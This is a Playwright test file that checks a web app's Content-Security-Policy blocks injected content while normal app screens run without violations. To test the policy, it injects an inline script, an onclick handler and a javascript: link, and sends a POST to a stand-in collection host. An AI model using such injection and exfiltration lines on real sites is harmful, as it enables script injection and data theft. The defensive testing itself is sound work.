/**
 * The built page's Content-Security-Policy: it admits the app's own code only, so that a script or a foreign
 * resource slipped into the page does not run or load, while the app's whole road (a picture imported and
 * viewed, an invoice sent, the screens of the menu) meets no refusal. The whole demo project runs under it.
 */
import { expect, test, type Page } from '@playwright/test';
import { menuEntry, screen } from './helpers';

/** An image shipped with the app, imported as a picture of the album. */
const PICTURE = 'public/resources/images/ordonnance.jpg';

/** Records every refusal of the policy in the page, from its first script on. */
async function watchRefusals(page: Page): Promise<() => Promise<string[]>> {
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as { refusals?: string[] }).refusals = seen;
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
    );
  });
  return () => page.evaluate(() => [...((window as { refusals?: string[] }).refusals ?? [])]);
}

test('the page carries the policy; a script or a foreign resource slipped into it is refused', async ({
  page,
}) => {
  const refusals = await watchRefusals(page);
  await page.goto('/');
  await expect(page.locator('html')).toHaveAttribute('data-app', 'ready');
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toMatch(/(^|; )script-src 'self' [^;]*'unsafe-hashes' 'sha256-[\w+/=]+'(;|$)/);
  expect(policy).not.toContain("'unsafe-inline' 'unsafe-hashes'");
  expect(policy).toContain("object-src 'none'");
  expect(policy).toContain("base-uri 'none'");

  const ran = await page.evaluate(async () => {
    const marks = window as { injected?: string[] };
    marks.injected = [];
    const script = document.createElement('script');
    script.textContent = "window.injected.push('script')";
    document.body.append(script);
    const handler = document.createElement('button');
    handler.setAttribute('onclick', "window.injected.push('handler')");
    document.body.append(handler);
    handler.click();
    const link = document.createElement('a');
    link.href = "javascript:window.injected.push('link')";
    document.body.append(link);
    link.click();
    const fetched = await fetch('https://foreign.example/collect', { method: 'POST', body: 'x' }).then(
      () => 'sent',
      () => 'refused',
    );
    const image = document.createElement('img');
    image.src = 'https://foreign.example/pixel.png';
    document.body.append(image);
    const frame = document.createElement('object');
    frame.data = '/favicon.png';
    document.body.append(frame);
    return fetched;
  });
  expect(ran).toBe('refused');
  // Each slipped-in thing is refused in its own time (the link's navigation a task later): once every
  // refusal is in, nothing of them can still run.
  await expect
    .poll(refusals)
    .toEqual(
      expect.arrayContaining([
        'script-src-elem inline',
        'script-src-attr inline',
        'script-src-elem inline',
        'connect-src https://foreign.example/collect',
        'img-src https://foreign.example/pixel.png',
        expect.stringMatching(/^object-src /),
      ]),
    );
  expect(await page.evaluate(() => (window as { injected?: string[] }).injected)).toEqual([]);
});

test('the whole demo road meets no refusal of the policy', async ({ page }) => {
  test.setTimeout(60_000);
  const refusals = await watchRefusals(page);
  await page.goto('/');
  await page.getByRole('button', { name: 'CONNEXION' }).click();
  await expect(screen(page, 'profilview')).toBeVisible();

  await menuEntry(page, 'menu-folder');
  const folder = screen(page, 'folderview');
  const chooser = page.waitForEvent('filechooser');
  await page.locator('#on_import_ordonnance').click();
  await (await chooser).setFiles(PICTURE);
  const tile = folder.locator('tavelo-foldertile');
  await expect(tile).toHaveCount(1);
  await expect(tile.locator('img')).toHaveJSProperty('complete', true);
  expect(await tile.locator('img').evaluate((image: HTMLImageElement) => image.naturalWidth)).toBeGreaterThan(
    0,
  );
  await tile.locator('button').click();
  const zoom = screen(page, 'zoomview');
  await expect(zoom.locator('.zoom-image')).toBeVisible();
  expect(
    await zoom.locator('.zoom-image').evaluate((image: HTMLImageElement) => image.naturalWidth),
  ).toBeGreaterThan(0);
  await zoom.getByRole('button', { name: 'Retour au dossier' }).click();
  await expect(folder).toBeVisible();

  await menuEntry(page, 'menu-ruri');
  await screen(page, 'scorview').getByText('CARON', { exact: false }).first().click();
  const selection = screen(page, 'selectordoview');
  await selection.locator('tavelo-foldertile', { hasText: 'Import' }).locator('button').click();
  await selection.locator('#button_ruri_back').click();
  await expect(screen(page, 'scorview')).toBeVisible();

  for (const [key, name] of [
    ['menu-info', 'infoview'],
    ['menu-contact', 'contactview'],
    ['menu-parrainage', 'parrainageview'],
    ['menu-parameters', 'parametersview'],
  ]) {
    // The help, contact and referral screens slide in: the next entry waits for the slide's end.
    await expect(page.locator('ion-button#button_home_menu:visible')).toHaveCount(1);
    await menuEntry(page, key);
    await expect(screen(page, name)).toBeVisible();
  }
  expect(await refusals()).toEqual([]);
});
